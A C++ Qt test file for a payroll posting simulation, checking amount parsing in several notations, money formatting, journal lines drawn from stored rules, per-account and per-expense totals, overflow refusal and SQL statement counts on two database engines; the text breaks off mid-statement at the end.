// The posting simulation makes, to the cent, the journal a payroll run would post from one
// company's stored rules, on both engines; it names every line it cannot post, and refuses
// rather than wraps a total that leaves 64 bits.

#include "AmountFile.h"
#include "CountingProvider.h"
#include "FindingTerms.h"
#include "ItemType.h"
#include "Money.h"
#include "PostingSimulation.h"
#include "RuleSetFixture.h"
#include "SimulationTables.h"
#include "SimulationTerms.h"
#include "SqlProvider.h"
#include "TableWriter.h"
#include "TabularMessages.h"
#include "TestDatabase.h"

#include <QFile>
#include <QTemporaryDir>
#include <QTest>

#include <limits>

using namespace VardelTest;
using RuleSetTest::ruleInsert;
using RuleSetTest::run;
using RuleSetTest::seedCleanSet;

namespace {

// "C,1,10,1500.00": an amount line as the file gives it; its line number is its place + 2.
QList<AmountLine> amountLines(const QStringList &texts)
{
    QList<AmountLine> lines;
    for (const QString &text : texts) {
        const QStringList cells = text.split(u',');
        lines << AmountLine { int(lines.size()) + 2, ItemTypes::find(cells.at(0)),
            cells.at(1).toInt(), cells.at(2).toInt(), *Money::parse(cells.at(3)) };
    }
    return lines;
}

// Both sides are written, a zero one as 0.00, so an expected row also proves that the other side
// stayed empty. A line of 1500.00 to account 510506 reads "2|C|1|10|510506|1500.00|0.00".
QString journalText(const JournalLine &line)
{
    return QStringList { QString::number(line.line), line.type->letterText(),
        QString::number(line.itemCode), QString::number(line.expenseCode), line.account,
        Money::format(line.debit), Money::format(line.credit) }
        .join(u'|');
}

// The amount stands here with a decimal point, while the message that follows carries it in the
// Spanish form. One expected text such as "sin-regla|2|40.00|..." therefore checks the stored
// cents and the wording apart from each other.
QString findingText(const SimulationFinding &finding)
{
    return QStringList { finding.code, QString::number(finding.line), Money::format(finding.cents),
        finding.message }
        .join(u'|');
}

// The view covers the one character of the parameter, which lives until the call returns. The
// letter must be a known item type, because the pointer that find gives is dereferenced at once.
QString ofType(char16_t letter)
{
    return ItemTypes::find(QStringView(&letter, 1))->ofItem.toString();
}

// What simulate() gives back. The result is empty when a line was refused; the journal then still
// holds the lines that reached the sink before, and the error tells why. Tests check the result
// before they read through it.
struct Run {
    QStringList journal;
    std::optional<SimulationResult> result;
    SimulationError error;
};

// Posts the amounts in order and stops at the first one refused. It goes through post() and
// result() directly, with no file read, so a test that uses it depends on the rules and not on how
// a file is parsed.
Run simulate(TestDatabase &database, const QStringList &texts)
{
    // The simulation is given a pointer to this provider. Declared first, the provider is
    // destroyed last, so it outlives the simulation; the tests below keep the same order.
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    PostingSimulation simulation(&provider, 1);
    Run run;
    const auto sink = [&run](const JournalLine &line) { run.journal << journalText(line); };
    for (const AmountLine &line : amountLines(texts))
        if (!simulation.post(line, sink, run.error))
            return run;
    // Reached only when each line was accepted. A line without a rule is accepted too: it becomes
    // a finding in the result and doesn't end the run.
    run.result = simulation.result();
    return run;
}

// As an amount this is 92233720368547758.07, which is why the rows on the limit use that text, and
// the same text ending in .08 for one cent too many.
constexpr qint64 maxCents = std::numeric_limits<qint64>::max();

} // namespace

// QtTest runs the private slots in the order they are declared and calls the slot of the same name
// with _data first, if there is one. Tests that touch the database take their rows from the
// backends, so each runs once per engine; those of Money need no database, and two tests name
// SQLite themselves.
class TestPostingSimulation : public QObject {
    Q_OBJECT
private slots:
    void amountsAreReadToTheCent_data();
    void amountsAreReadToTheCent();
    void amountsOfASemicolonOrTabFileAreReadByTheirRule_data();
    void amountsOfASemicolonOrTabFileAreReadByTheirRule();
    void aSpreadsheetsSemicolonFilePostsToTheCent_data() { addBackendRows(); }
    void aSpreadsheetsSemicolonFilePostsToTheCent();
    void amountsAreWrittenWithTwoDecimals_data();
    void amountsAreWrittenWithTwoDecimals();
    void amountsReadAsMoney_data();
    void amountsReadAsMoney();
    void eachRunGivesItsJournal_data();
    void eachRunGivesItsJournal();
    void totalsAreKeptPerAccountAndExpense_data() { addBackendRows(); }
    void totalsAreKeptPerAccountAndExpense();
    void eachJournalLineNamesItsAccount_data() { addBackendRows(); }
    void eachJournalLineNamesItsAccount();
    void aTotalThatWouldOverflowIsRefused_data() { addBackendRows(); }
    void aTotalThatWouldOverflowIsRefused();
    void manyLinesCostNoMoreStatementsThanOne_data() { addBackendRows(); }
    void manyLinesCostNoMoreStatementsThanOne();
    void theSampleRunOfTheDemoCompanyBalances_data() { addBackendRows(); }
    void theSampleRunOfTheDemoCompanyBalances();
    void badAmountFilesAreRefusedByLine_data();
    void badAmountFilesAreRefusedByLine();
    void anXlsxWorkbookIsReadLikeCsv_data() { addBackendRows(); }
    void anXlsxWorkbookIsReadLikeCsv();
    void aStoppedRunGivesNoResult_data() { addBackendRows(); }
    void aStoppedRunGivesNoResult();
    void savedTablesGuardNamesButNotAmounts_data() { addBackendRows(); }
    void savedTablesGuardNamesButNotAmounts();
    // Has no _data slot, so it runs once, on the engine its body names.
    void aLongRunKeepsItsFirstFindingsAndCountsTheOthers();
};

void TestPostingSimulation::amountsAreReadToTheCent_data()
{
    // The error column holds the enum as an int, and the test body compares ints. In rows with an
    // error the cents are a mere 0 that is never compared.
    QTest::addColumn<QString>("text");
    QTest::addColumn<qint64>("cents");
    QTest::addColumn<int>("error");
    using enum Money::ParseError;
    const auto add = [](const char *name, const char *text, qint64 cents, Money::ParseError error) {
        QTest::newRow(name) << QString::fromLatin1(text) << cents << int(error);
    };
    add("whole units", "1234", 123400, None);
    add("units and cents", "1234.56", 123456, None);
    add("one decimal is tenths", "0.5", 50, None);
    add("a minus sign", "-250.75", -25075, None);
    add("blanks around are ignored", " 12.30 ", 1230, None);
    // The last value that fits: 9223372036854775807 cents. Together with the row one cent above
    // it, this pins the limit from both sides, so a check that is off by one fails in one of the
    // two.
    add("the largest amount", "92233720368547758.07", maxCents, None);
    // Too many decimals is a reason of its own, apart from a text that is no number, because the
    // two lead to different messages for the user. The amount is refused and not rounded to 1.23.
    add("three decimals", "1.234", 0, TooManyDecimals);
    // Without a notation the point is the only mark taken. A comma is refused wherever it stands,
    // whether it would group thousands, as here, or mark the decimals, as in the next row.
    add("a thousands separator", "1,234.00", 0, NotANumber);
    add("a decimal comma", "1234,50", 0, NotANumber);
    add("letters", "mil", 0, NotANumber);
    add("an empty cell", "", 0, NotANumber);
    add("a point without decimals", "12.", 0, NotANumber);
    add("decimals without units", ".50", 0, NotANumber);
    add("a plus sign", "+5", 0, NotANumber);
    add("an exponent", "1E+20", 0, NotANumber);
    add("a cent past the largest", "92233720368547758.08", 0, TooLarge);
    // These digits leave 64 bits before the cents are even counted in, so the limit must hold
    // while the digits are being gathered, not just when units are turned into cents.
    add("twenty digits", "99999999999999999999", 0, TooLarge);
}

void TestPostingSimulation::amountsAreReadToTheCent()
{
    QFETCH(QString, text);
    QFETCH(qint64, cents);
    QFETCH(int, error);
    // Starts as None, so for a good amount the comparison below holds whether parse writes the
    // reason on success or leaves it alone.
    Money::ParseError reason = Money::ParseError::None;
    const std::optional<qint64> parsed = Money::parse(text, &reason);
    QCOMPARE(int(reason), error);
    // Ties the two outcomes together: a value comes back exactly when there is no error. A parse
    // that gave a reason and a value, or neither, fails here.
    QCOMPARE(parsed.has_value(), error == int(Money::ParseError::None));
    if (parsed)
        QCOMPARE(*parsed, cents);
}

void TestPostingSimulation::amountsOfASemicolonOrTabFileAreReadByTheirRule_data()
{
    // The notation travels through the table as an int, like the error, and the test body casts it
    // back to the enum before it calls parse.
    QTest::addColumn<int>("notation");
    QTest::addColumn<QString>("text");
    QTest::addColumn<qint64>("cents");
    QTest::addColumn<int>("error");
    using enum Money::ParseError;
    // The text is a QString here and not a Latin-1 literal as in the table above, because the
    // narrow no-break space and the euro sign are not in Latin-1.
    const auto add = [](const char *name, Money::Notation notation, const QString &text,
                         qint64 cents, Money::ParseError error) {
        QTest::newRow(name) << int(notation) << text << cents << int(error);
    };
    using Money::Notation;
    const Notation comma = Notation::DecimalComma;
    add("a decimal comma between semicolons", comma, "1234,56", 123456, None);
    add("one decimal after the comma is tenths", comma, "-0,5", -50, None);
    // With the decimal comma, points may only group thousands. Here 1.234,50 is 1234 units and 50
    // cents, so 123450 cents.
    add("thousands grouped by points before the comma", comma, "1.234,50", 123450, None);
    // Two points can't both be decimal marks, so this amount has just one reading even without a
    // comma: 1234567 units, or 123456700 cents, with the minus kept.
    add("millions grouped by points without decimals", comma, "-1.234.567", -123456700, None);
    // A space is no decimal mark in any notation, so a group made with it is never ambiguous,
    // unlike one made with a point. That also holds without decimals: the narrow space in 1 000
    // below gives 1000 units.
    add("thousands grouped by a space", comma, "1 234,5", 123450, None);
    add("thousands grouped by a no-break space", comma, QString::fromUtf8("12\u00A0345,67"),
        1234567, None);
    add("thousands grouped by a narrow no-break space", comma, QString::fromUtf8("1\u202F000"),
        100000, None);
    // The no-break space plays two parts: inside the number it groups, and at either end it is
    // trimmed like a plain blank.
    add("a no-break space around is a blank", comma, QString::fromUtf8("\u00A012,30\u00A0"), 1230,
        None);
    // Read as grouping this is 1234 units, read as a decimal point it is a little over one. The
    // two differ a thousandfold, so the amount is refused with a reason of its own instead of
    // being given either value.
    add("a lone point before three digits is ambiguous", comma, "1.234", 0, Ambiguous);
    add("a negative lone point before three digits is ambiguous", comma, "-12.345", 0, Ambiguous);
    // Two digits after the point rule out a group, and the point is no decimal mark in this
    // notation. It must not be read as 1234 units and 56 cents, however likely that looks.
    add("a point before two digits is no grouping", comma, "1234.56", 0, NotANumber);
    add("a point after four digits is no grouping", comma, "1234.567", 0, NotANumber);
    add("a group of two digits is no grouping", comma, "1.23.456", 0, NotANumber);
    // A grouped number has to begin with a digit other than zero, as 0 thousands and 123 is no way
    // to write an amount. The comma makes the point a grouping mark, so this isn't the ambiguous
    // case.
    add("a first group with a leading zero is no grouping", comma, "0.123,00", 0, NotANumber);
    // Grouping must keep to one mark through the whole amount. A change from point to space
    // halfway is refused, not tidied up.
    add("two kinds of grouping in one amount", comma, "1.234 567,00", 0, NotANumber);
    add("grouping after the decimal comma", comma, "1,234.567", 0, NotANumber);
    add("two decimal commas", comma, "1,2,3", 0, NotANumber);
    // The comma is always the decimal mark here, so three digits after it aren't ambiguous as they
    // are after a point: there are simply too many decimals.
    add("three decimals after the comma", comma, "12,345", 0, TooManyDecimals);
    add("a comma without decimals", comma, "12,", 0, NotANumber);
    add("decimals without units", comma, ",50", 0, NotANumber);
    add("a currency sign", comma, QString::fromUtf8("1.234,50 €"), 0, NotANumber);
    // The limit applies to the number once its grouping is taken out: one cent more than the
    // largest amount is refused as too large, just as when it is written plain.
    add("a cent past the largest, grouped", comma, "92.233.720.368.547.758,08", 0, TooLarge);
    // Between tabs either mark may stand for the decimals, and in return nothing may group. A
    // single mark before exactly three digits could still have been meant as grouping, so it is
    // ambiguous; before four digits it can't be, and the error is too many decimals.
    const Notation either = Notation::EitherMark;
    add("a decimal comma between tabs", either, "1234,5", 123450, None);
    add("a decimal point between tabs", either, "-1234.56", -123456, None);
    add("a point before three digits between tabs is ambiguous", either, "1.234", 0, Ambiguous);
    add("a comma before three digits between tabs is ambiguous", either, "1,234", 0, Ambiguous);
    add("grouping between tabs", either, "1.234,50", 0, NotANumber);
    add("a space between tabs", either, "1 234", 0, NotANumber);
    add("four decimals between tabs", either, "1,2345", 0, TooManyDecimals);
    // The comma file's way is as it was.
    add("a decimal comma between commas", Notation::Point, "1234,50", 0, NotANumber);
}

void TestPostingSimulation::amountsOfASemicolonOrTabFileAreReadByTheirRule()
{
    QFETCH(int, notation);
    QFETCH(QString, text);
    QFETCH(qint64, cents);
    QFETCH(int, error);
    Money::ParseError reason = Money::ParseError::None;
    const std::optional<qint64> parsed
        = Money::parse(text, static_cast<Money::Notation>(notation), &reason);
    QCOMPARE(int(reason), error);
    QCOMPARE(parsed.has_value(), error == int(Money::ParseError::None));
    if (parsed)
        QCOMPARE(*parsed, cents);
}

// As a spreadsheet saves the run's totals where the comma is the decimal mark: semicolons,
// decimal commas, thousands grouped, CR LF, and text quoted where it holds a semicolon.
void TestPostingSimulation::aSpreadsheetsSemicolonFilePostsToTheCent()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    // Runs a whole file from its bytes. When the run is refused, the error message comes back as
    // the only entry of the journal, so a failed comparison shows the reason; the result passed in
    // then stays as it was.
    const auto journalOf = [&](const QByteArray &content, SimulationResult &result) {
        QStringList journal;
        SimulationError error;
        const std::optional<SimulationResult> run = PostingSimulation::run(
            &provider, 1, content,
            [&journal](const JournalLine &line) { journal << journalText(line); }, {}, error);
        if (run)
            result = *run;
        return run ? journal : QStringList { error.message };
    };
    SimulationResult semicolons;
    // The first note holds a semicolon inside quotes and the second a bare comma, and neither may
    // shift the cells. The last row leaves its note empty. The extra column itself has no effect
    // on the journal.
    const QStringList fromSemicolons = journalOf("tipo;concepto;gasto;valor;nota\r\n"
                                                 "C;1;10;1.500,00;\"sueldo; marzo\"\r\n"
                                                 "A;7;1;-20,05;Aportes, pensión\r\n"
                                                 "C;1;20;1.234.567,5;\r\n",
        semicolons);
    SimulationResult commas;
    const QStringList fromCommas = journalOf("tipo,concepto,gasto,valor\n"
                                             "C,1,10,1500.00\n"
                                             "A,7,1,-20.05\n"
                                             "C,1,20,1234567.50\n",
        commas);
    QCOMPARE(fromSemicolons, fromCommas);
    // Three amounts with two sides each. Without this check, two files refused with the same
    // message would compare equal above, with one entry each, and the test would pass.
    QCOMPARE(fromSemicolons.size(), 6);
    QCOMPARE(semicolons.totalDebit, commas.totalDebit);
    QCOMPARE(semicolons.separator, ';');
    QCOMPARE(commas.separator, ',');
}

void TestPostingSimulation::amountsAreWrittenWithTwoDecimals_data()
{
    // The negative rows matter most. For -5 the whole units are zero, and a zero carries no sign,
    // so the minus has to be written separately. The lowest 64-bit value has no positive
    // counterpart in 64 bits, so a format that merely negates it would overflow.
    QTest::addColumn<qint64>("cents");
    QTest::addColumn<QString>("text");
    QTest::newRow("zero") << qint64(0) << QStringLiteral("0.00");
    QTest::newRow("cents alone") << qint64(5) << QStringLiteral("0.05");
    QTest::newRow("negative cents") << qint64(-5) << QStringLiteral("-0.05");
    QTest::newRow("millions, no separators") << qint64(123456700) << QStringLiteral("1234567.00");
    QTest::newRow("the most negative value")
        << std::numeric_limits<qint64>::min() << QStringLiteral("-92233720368547758.08");
}

void TestPostingSimulation::amountsAreWrittenWithTwoDecimals()
{
    QFETCH(qint64, cents);
    QFETCH(QString, text);
    QCOMPARE(Money::format(cents), text);
}

void TestPostingSimulation::amountsReadAsMoney_data()
{
    // The form shown to people: points group the thousands and a comma marks the decimals. The
    // rows stand on both sides of the first group, 999,99 without a point and 1.234,50 with one.
    // Money::format, tested above, writes the same cents plain.
    QTest::addColumn<qint64>("cents");
    QTest::addColumn<QString>("text");
    QTest::newRow("zero") << qint64(0) << QStringLiteral("0,00");
    QTest::newRow("cents alone, negative") << qint64(-5) << QStringLiteral("-0,05");
    QTest::newRow("hundreds are not grouped") << qint64(99999) << QStringLiteral("999,99");
    QTest::newRow("thousands are grouped") << qint64(123450) << QStringLiteral("1.234,50");
    QTest::newRow("a month's payroll") << qint64(5136870050) << QStringLiteral("51.368.700,50");
    QTest::newRow("a negative million") << qint64(-100000000) << QStringLiteral("-1.000.000,00");
    QTest::newRow("the most negative value")
        << std::numeric_limits<qint64>::min() << QStringLiteral("-92.233.720.368.547.758,08");
}

void TestPostingSimulation::amountsReadAsMoney()
{
    QFETCH(qint64, cents);
    QFETCH(QString, text);
    QCOMPARE(Money::spanish(cents), text);
}

void TestPostingSimulation::eachRunGivesItsJournal_data()
{
    // The backend is the first column, so it must also be the first value streamed into each row
    // at the end of this function.
    addBackendColumn();
    QTest::addColumn<QStringList>("changes");
    QTest::addColumn<QStringList>("amounts");
    QTest::addColumn<QStringList>("journal");
    QTest::addColumn<QStringList>("findings");

    const QString c = ofType(u'C');
    // One scenario: SQL run on top of the seeded rules, the amounts to post, and the journal lines
    // and findings they must give, both in order. An empty journal or list of findings is an
    // expectation too, not a gap.
    struct Case {
        const char *name;
        QStringList changes;
        QStringList amounts;
        QStringList journal;
        QStringList findings;
    };
    // The debit goes to COD_CUEN and the credit to COD_CTRP; a negative amount swaps the sides and
    // is written without its sign. A counter-account of blanks counts as none, like a null, so
    // -1.50 there gives a lone credit of 1.50. When expense 40 turns general beside the rule for
    // 10, a line of expense 10 finds two rules and posts nothing, while one of expense 30 finds
    // just the general rule and posts.
    const QList<Case> cases = {
        { "a general expense posts whatever the line's expense", {}, { "C,1,10,1500.00" },
            { "2|C|1|10|510506|1500.00|0.00", "2|C|1|10|250505|0.00|1500.00" }, {} },
        { "a particular expense posts by the line's expense",
            { QStringLiteral("UPDATE NM_ICIMP SET COD_CUEN = '250505', COD_CTRP = '510506' "
                             "WHERE COD_CONC = 2 AND COD_GAST = 20") },
            { "C,2,10,100.01", "C,2,20,0.99" },
            { "2|C|2|10|510506|100.01|0.00", "2|C|2|10|250505|0.00|100.01",
                "3|C|2|20|250505|0.99|0.00", "3|C|2|20|510506|0.00|0.99" },
            {} },
        { "every item type posts by its own letter",
            { QStringLiteral("UPDATE NM_ICIMP SET COD_CUEN = '51' WHERE TIP_CONC = 'P'") },
            { "A,7,1,10.00", "P,8,10,20.00", "O,9,20,30.00" },
            { "2|A|7|1|510506|10.00|0.00", "2|A|7|1|250505|0.00|10.00", "3|P|8|10|51|20.00|0.00",
                "3|P|8|10|250505|0.00|20.00", "4|O|9|20|510506|30.00|0.00",
                "4|O|9|20|250505|0.00|30.00" },
            {} },
        { "a negative amount goes the other way round", {}, { "C,1,1,-250.75" },
            { "2|C|1|1|510506|0.00|250.75", "2|C|1|1|250505|250.75|0.00" }, {} },
        { "an amount of zero posts nothing on either side", {}, { "C,1,1,0" },
            { "2|C|1|1|510506|0.00|0.00", "2|C|1|1|250505|0.00|0.00" }, {} },
        { "a line no rule covers is not posted", {},
            { "C,2,1,40.00", "C,99,10,5.00", "O,7,1,1.00" }, {},
            { "sin-regla|2|40.00|" + SimulationTerms::noRule(c, 2, 1, QStringLiteral("40,00")),
                "sin-regla|3|5.00|" + SimulationTerms::noRule(c, 99, 10, QStringLiteral("5,00")),
                "sin-regla|4|1.00|"
                    + SimulationTerms::noRule(ofType(u'O'), 7, 1, QStringLiteral("1,00")) } },
        { "a rule without counter-account posts the debit alone",
            { ruleInsert(1, 3, 10, "C", "510506", nullptr),
                ruleInsert(1, 4, 10, "C", "510506", "  ") },
            { "C,3,10,80.00", "C,4,10,-1.50" },
            { "2|C|3|10|510506|80.00|0.00", "3|C|4|10|510506|0.00|1.50" },
            { "sin-contrapartida|2|80.00|"
                    + SimulationTerms::oneSided(
                        c, 3, 10, QStringLiteral("510506"), QStringLiteral("80,00")),
                "sin-contrapartida|3|-1.50|"
                    + SimulationTerms::oneSided(
                        c, 4, 10, QStringLiteral("510506"), QStringLiteral("-1,50")) } },
        // The database refuses such rules now; an expense that became general after the rules
        // were made leaves them behind.
        { "a general rule beside a particular one is ambiguous where both answer",
            { ruleInsert(1, 2, 40, "C", "250505", "510506"),
                QStringLiteral("INSERT INTO NM_GACON VALUES (1, 40, 'SEDE', 'G')") },
            { "C,2,10,7.00", "C,2,30,3.00" },
            { "3|C|2|30|250505|3.00|0.00", "3|C|2|30|510506|0.00|3.00" },
            { "ambigua|2|7.00|"
                + SimulationTerms::ambiguous(c, 2, 10, { 10, 40 }, QStringLiteral("7,00")) } },
        // The database refuses a change of a kind that leaves general expenses beside other rules;
        // expenses written again by another program, as general, after the rules were made leave
        // them so all the same.
        { "two general rules of one item are ambiguous for every expense",
            { QStringLiteral("DELETE FROM NM_GACON WHERE COD_GAST IN (10, 20)"),
                QStringLiteral("INSERT INTO NM_GACON VALUES (1, 10, 'VENTAS', 'G'), (1, 20, "
                               "'PRODUCCIÓN', 'G')") },
            { "C,2,30,3.00" }, {},
            { "ambigua|2|3.00|"
                + SimulationTerms::ambiguous(c, 2, 30, { 10, 20 }, QStringLiteral("3,00")) } },
        { "the same account on both sides posts to it twice",
            { QStringLiteral("UPDATE NM_ICIMP SET COD_CTRP = '510506' WHERE TIP_CONC = 'A'") },
            { "A,7,1,9.99" }, { "2|A|7|1|510506|9.99|0.00", "2|A|7|1|510506|0.00|9.99" }, {} },
        { "the rules of another company post nothing",
            { QStringLiteral("INSERT INTO NM_CONCE VALUES (2, 6, 'PRIMA', 'D')"),
                ruleInsert(2, 6, 10, "C", "510506", "250505") },
            { "C,6,10,1.00" }, {},
            { "sin-regla|2|1.00|" + SimulationTerms::noRule(c, 6, 10, QStringLiteral("1,00")) } },
    };
    // Each case is run on each backend, and the backend is part of the row name, so a failure
    // tells which engine differs.
    for (Backend backend : availableBackends())
        for (const Case &run : cases)
            QTest::newRow(rowName(run.name, backend).constData())
                << backend << run.changes << run.amounts << run.journal << run.findings;
}

void TestPostingSimulation::eachRunGivesItsJournal()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    QFETCH(QStringList, changes);
    QFETCH(QStringList, amounts);
    QFETCH(QStringList, journal);
    QFETCH(QStringList, findings);
    // The order counts: the changes edit rows that the seed puts in, and a later change may build
    // on an earlier one, such as the rule of company 2 on the item inserted just before it.
    seedCleanSet(database.database());
    for (const QString &change : changes)
        run(database.database(), change);

    // From here on the name run means this variable and hides the helper function that executes
    // SQL, so changes to the database have to come before it.
    const Run run = simulate(database, amounts);
    QVERIFY(run.result);
    QCOMPARE(run.journal, journal);
    QStringList found;
    for (const SimulationFinding &finding : run.result->findings)
        found << findingText(finding);
    QCOMPARE(found, findings);
    QCOMPARE(run.result->lines, amounts.size());
    // A line with a finding isn't posted, except a one-sided one, which posts its debit account
    // and is reported as well. Hence lines minus findings plus the one-sided: the two lines
    // without counter-account give 2 - 2 + 2 = 2, the three without rule 3 - 3 + 0 = 0. The sum
    // relies on a line having at most one finding.
    QCOMPARE(run.result->postedLines,
        amounts.size() - findings.size()
            + int(std::count_if(run.result->findings.cbegin(), run.result->findings.cend(),
                [](const SimulationFinding &f) { return f.code == FindingTerms::oneSidedCode; })));
}

void TestPostingSimulation::totalsAreKeptPerAccountAndExpense()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    // Item 3 gets a rule with no counter-account, on an account that the chart doesn't hold. That
    // single rule supplies both the imbalance and the nameless account expected below.
    run(database.database(), QStringLiteral("INSERT INTO NM_CONCE VALUES (1, 3, 'BONO', 'D')"));
    run(database.database(), ruleInsert(1, 3, 10, "C", "520518", nullptr));

    // The fifth amount has no rule: item 2 is covered for expense 20 but not for 30. Its 999.00
    // must not show up in any total.
    const Run run = simulate(database,
        { "C,1,10,1000.10", "C,2,20,200.20", "A,7,1,-0.30", "C,3,10,5.00", "C,2,30,999.00" });
    QVERIFY(run.result);
    const SimulationResult &result = *run.result;
    QStringList accounts;
    for (const AccountTotal &total : result.accounts)
        accounts << QStringList { total.account, total.name.isNull() ? "-" : total.name,
            Money::format(total.debit), Money::format(total.credit),
            Money::format(total.balance()) }
                        .join(u'|');
    // Accounts come in order of their code, not in the order they were posted to. For 250505 the
    // credit is 1000.10 + 200.20 = 1200.30 and the debit 0.30 from the negative amount, so its
    // balance, debit less credit, is -1200.00.
    QCOMPARE(accounts,
        QStringList({ "250505|SALARIOS POR PAGAR|0.30|1200.30|-1200.00",
            "510506|SUELDOS|1200.30|0.30|1200.00", "520518|-|5.00|0.00|5.00" }));
    QStringList expenses;
    for (const ExpenseTotal &total : result.expenses)
        expenses << QStringList { QString::number(total.expense), total.name,
            Money::format(total.debit), Money::format(total.credit) }
                        .join(u'|');
    // Totals go by the expense of the amount line, so item 7 counts under 1. Expense 10 has
    // 1000.10 + 5.00 in debit but only 1000.10 in credit, as the second amount has no
    // counter-account. Expense 30 is absent because nothing was posted to it.
    QCOMPARE(expenses,
        QStringList({ QString::fromUtf8("1|ADMINISTRACIÓN|0.30|0.30"), "10|VENTAS|1005.10|1000.10",
            QString::fromUtf8("20|PRODUCCIÓN|200.20|200.20") }));
    QCOMPARE(Money::format(result.totalDebit), QStringLiteral("1205.60"));
    QCOMPARE(Money::format(result.totalCredit), QStringLiteral("1200.60"));
    // Exactly the 5.00 that was posted on one side alone. The line without a rule adds nothing
    // here, since neither of its sides was posted.
    QCOMPARE(Money::format(result.difference()), QStringLiteral("5.00"));
    QVERIFY(!result.balanced());
    QVERIFY(!result.isClean());
    // Lines counts what was read, postedLines what reached the journal. The one-sided line is in
    // both, the line without rule only in the first.
    QCOMPARE(result.lines, 5);
    QCOMPARE(result.postedLines, 4);
}

void TestPostingSimulation::eachJournalLineNamesItsAccount()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    run(database.database(), QStringLiteral("INSERT INTO NM_CONCE VALUES (1, 3, 'BONO', 'D')"));
    run(database.database(), ruleInsert(1, 3, 10, "C", "520518", nullptr));
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    // Used directly and not through simulate(), because the journal text that helper collects
    // leaves out the account's name.
    PostingSimulation simulation(&provider, 1);
    QStringList named;
    const auto sink = [&named](const JournalLine &line) {
        named << line.account + u'|' + (line.accountName.isNull() ? "-" : line.accountName);
    };
    SimulationError error;
    for (const AmountLine &line : amountLines({ "C,1,10,1000.10", "C,3,10,5.00" }))
        QVERIFY(simulation.post(line, sink, error));
    // An account the chart lacks has no name, not an empty one.
    QCOMPARE(named, QStringList({ "510506|SUELDOS", "250505|SALARIOS POR PAGAR", "520518|-" }));
}

void TestPostingSimulation::aTotalThatWouldOverflowIsRefused()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    PostingSimulation simulation(&provider, 1);
    const ItemType *payrollConcept = ItemTypes::find(u"C");
    int journalLines = 0;
    const auto sink = [&journalLines](const JournalLine &) { ++journalLines; };
    SimulationError error;
    // Leaves room for exactly one more cent in the totals, so the 2 cents that follow are too many
    // and the single cent after them is not.
    QVERIFY(simulation.post({ 2, payrollConcept, 1, 1, maxCents - 1 }, sink, error));
    QVERIFY(!simulation.post({ 3, payrollConcept, 1, 1, 2 }, sink, error));
    QCOMPARE(error.line, 3);
    QCOMPARE(error.message, SimulationTerms::totalTooLarge(3, QStringLiteral("0,02")));
    // The refused line left the totals as they were, so a smaller one still fits.
    QVERIFY(simulation.post({ 4, payrollConcept, 1, 1, 1 }, sink, error));
    // The totals reach maxCents exactly: maxCents - 1 from the first line and 1 from the third.
    // Had the refused line been added to even one total, the last post would not have fitted.
    const SimulationResult result = simulation.result();
    QCOMPARE(result.totalDebit, maxCents);
    QCOMPARE(result.totalCredit, maxCents);
    QCOMPARE(result.accounts.size(), 2);
    QCOMPARE(result.accounts.first().credit, maxCents);
    // The refused line counts neither as read nor as posted. The four journal lines below are two
    // for each accepted line, so the refusal comes before either of its sides is handed to the
    // sink.
    QCOMPARE(result.lines, 2);
    QCOMPARE(journalLines, 4);
}

void TestPostingSimulation::manyLinesCostNoMoreStatementsThanOne()
{
    VARDEL_TEST_DATABASE(database, Content::EmptySchema);
    seedCleanSet(database.database());
    SqlProvider inner(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    QList<int> statements;
    // Each round has its own counter and its own simulation, so the second can't profit from rules
    // the first one loaded, and its count starts afresh.
    for (int lines : { 1, 300 }) {
        CountingProvider provider(&inner);
        PostingSimulation simulation(&provider, 1);
        SimulationError error;
        // The remainder runs through items 1, 2 and 3 with expenses 0, 10 and 20, so the 300 lines
        // mix lines with a rule and lines without one. A statement sent per line, or per item not
        // met before, would raise the count above that of the single line.
        for (int line = 0; line < lines; ++line)
            QVERIFY(simulation.post(
                { line + 2, ItemTypes::find(u"C"), 1 + line % 3, 10 * (line % 3), 100 }, {},
                error));
        // Its value is dropped on purpose: the call is made so that any statement needed to finish
        // the result is counted too.
        simulation.result();
        statements << provider.statements;
    }
    // The rules, the expenses and, for the names, the chart.
    QCOMPARE(statements, QList<int>({ 3, 3 }));
}

void TestPostingSimulation::theSampleRunOfTheDemoCompanyBalances()
{
    VARDEL_TEST_DATABASE(database, Content::Demo);
    SqlProvider provider(database.database(), QStringLiteral("DtsPGeneral"), {}, {});
    int journalLines = 0;
    SimulationError error;
    // A QString is taken as the path of a file, a QByteArray as the content itself, so the type of
    // this argument decides which is read. The expected figures below belong to this sample file
    // and the demo rules together; a change to either must be carried over here.
    const std::optional<SimulationResult> result = PostingSimulation::run(
        &provider, 1,
        QStringLiteral(QT_TESTCASE_SOURCEDIR "/../../docs/examples/simulacion-empresa-1.csv"),
        [&journalLines](const JournalLine &) { ++journalLines; }, {}, error);
    QVERIFY2(result, qPrintable(error.message));
    QStringList accounts;
    for (const AccountTotal &total : result->accounts)
        accounts << QStringList { total.account, Money::format(total.debit),
            Money::format(total.credit) }
                        .join(u'|');
    // The two sides of an account are kept apart and not netted: 510515 shows 850000.00 in debit
    // and 50000.00 in credit.
    QCOMPARE(accounts,
        QStringList({ "237005|0.00|500000.00", "237010|0.00|3420000.00", "237030|0.00|350000.00",
            "237045|0.00|180000.00", "238030|0.00|640000.00", "250505|1720000.00|43500000.50",
            "251010|0.00|1041250.00", "251505|0.00|124950.00", "252505|0.00|1041250.00",
            "253005|0.00|521250.00", "510506|12500000.00|0.00", "510515|850000.00|50000.00",
            "510527|2450000.00|0.00", "510530|1041250.00|0.00", "510533|124950.00|0.00",
            "510536|1041250.00|0.00", "510539|521250.00|0.00", "510572|1520000.00|0.00",
            "510575|1140000.00|0.00", "510578|760000.00|0.00", "520506|9800000.00|0.00",
            "520518|2300000.50|0.00", "720506|15600000.00|0.00" }));
    QCOMPARE(
